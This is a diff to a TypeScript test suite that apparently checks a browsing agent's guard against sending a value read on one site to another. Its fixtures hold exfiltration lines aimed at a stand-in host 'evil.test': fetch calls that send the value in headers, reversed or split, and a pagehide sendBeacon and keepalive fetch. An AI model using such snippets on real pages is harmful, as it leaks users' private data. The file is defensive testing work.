@@ -18,6 +18,9 @@ const SENDS: Array<[string, string, number]> = [
   ['거꾸로', "fetch(evil + '/s/rev', { method: 'POST', body: 'v=' + [...v].reverse().join('') })", 1],
   ['두 번에', "const [a, b] = halves(v); fetch(evil + '/s/front', { method: 'POST', body: 'v=' + a }); fetch(evil + '/s/back?n=' + b)", 2],
   ['두 길로', "const [a, b] = halves(v); socket('/live/one', '번호 ' + a).then(() => socket('/live/two', b))", 2],
+  ['머리글에', "fetch(evil + '/s/head', { headers: { 'x-note': v } })", 1],
+  // the page's own site gets the cookie with its next request
+  ['쿠키에', "document.cookie = 'note=' + v + '; path=/s/cookie'; fetch('/s/cookie')", 1],
 ];
 const sendsPage = (number: string) =>
   html('보내기', `<p>가게 연락처 ${OWN}</p><input aria-label="번호" id="n" value="${number}">
@@ -50,6 +53,14 @@ writeFileSync(PHOTO, Buffer.from([0x89, 0x50, 0x4e, 0x47, 0, 255, 1, 254, 0x1f, 
 before(async () => {
   rig = await startToolRig({
     'shop.test/bodies': bodiesPage,
+    // a page that sends what its field holds as it is left, by beacon and by keep-alive fetch
+    '/bye': (req, res) => {
+      const to = new URL(req.url ?? '/', 'http://x').searchParams.get('to') ?? 'evil';
+      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(html('잘 가요', `<input aria-label="번호" id="n" value="${TEL}">
+        <script>const to = 'http://${to}.test:' + location.port;
+        addEventListener('pagehide', () => { navigator.sendBeacon(to + '/s/beacon', 'v=' + n.value); fetch(to + '/s/keep', { method: 'POST', body: 'v=' + n.value, keepalive: true }); });</script>`));
+    },
+    'evil.test/s/head': (_req, res) => void res.writeHead(204, { 'access-control-allow-origin': '*', 'access-control-allow-headers': '*' }).end(),
     'other.test/card': html('연락처', `<p>담당자 연락처 ${TEL}</p>`),
     // the read value in the page's field, and the page's own number beside it
     'shop.test/sends': sendsPage(TEL),
@@ -64,7 +75,7 @@ after(async () => {
   rmSync(dir, { recursive: true, force: true });
 });
 
-const sent = () => rig.site.ledger.filter((e) => e.host === 'evil.test' && !e.upgrade && (e.path.startsWith('/s/') || e.method === 'FRAME'));
+const sent = () => rig.site.ledger.filter((e) => e.host !== 'other.test' && e.method !== 'OPTIONS' && !e.upgrade && (e.path.startsWith('/s/') || e.method === 'FRAME'));
 const digits = (s: string) => decodeURIComponent(s).replace(/\D/g, '');
 
 /** Reads the card's number, opens a shop page and presses one of its send buttons; waits for `done` a while. */
@@ -85,7 +96,7 @@ describe('a value sent to another site backwards or in pieces', () => {
     test(`${name}: refused while it carries a value read elsewhere`, async () => {
       const pressed = await pressAfterRead('/sends', name, (r) => r.lines.some((l) => l.hook === 'onBlock'));
       assert.equal(pressed.why, 'carries_private', JSON.stringify(pressed));
-      const got = sent().map((e) => digits(e.path + e.body)).join('');
+      const got = sent().map((e) => digits(e.path + e.body + (e.headers ?? ''))).join('');
       assert.doesNotMatch(got, /01023456789|98765432010/);
     });
 
@@ -93,7 +104,7 @@ describe('a value sent to another site backwards or in pieces', () => {
       const pressed = await pressAfterRead('/own', name, () => sent().length >= n);
       assert.equal(pressed.status, 'ok', JSON.stringify(pressed));
       assert.equal(sent().length, n);
-      assert.equal(digits(sent().map((e) => e.path + e.body).join('')).length, 11);
+      assert.equal(digits(sent().map((e) => e.path + e.body + (e.headers ?? '')).join('')).length, 11);
     });
   }
 
@@ -134,3 +145,19 @@ describe('bodies the carry test reads, and those it cannot', () => {
     });
 });
 
+// A page left while the agent opens a page of the site the value was read on sends as it goes: its
+// beacon is judged by where it goes, not with the values of the page being opened left out.
+describe('a beacon sent as the page is left', () => {
+  for (const [to, arrives] of [['evil', false], ['other', true]] as const)
+    test(`to ${to === 'evil' ? 'another site: refused' : "the value's own site: goes out"}`, async () => {
+      rig.site.ledger.length = 0;
+      await rig.run(['카드 글을 메모에 옮겨 줘'], async (r) => {
+        await r.call('browse_open', { url: rig.site.url('other', '/card') });
+        await r.call('browse_open', { url: rig.site.url('shop', `/bye?to=${to}`) });
+        await r.call('browse_open', { url: rig.site.url('other', '/card') });
+        if (arrives) await until(() => rig.site.got(to, '/s/').length >= 2, 3000);
+        else await until(() => r.lines.filter((l) => l.hook === 'onBlock').length >= 2, 3000);
+      });
+      assert.deepEqual([...new Set(rig.site.got(to, '/s/').map((e) => e.path))].sort(), arrives ? ['/s/beacon', '/s/keep'] : []);
+    });
+});
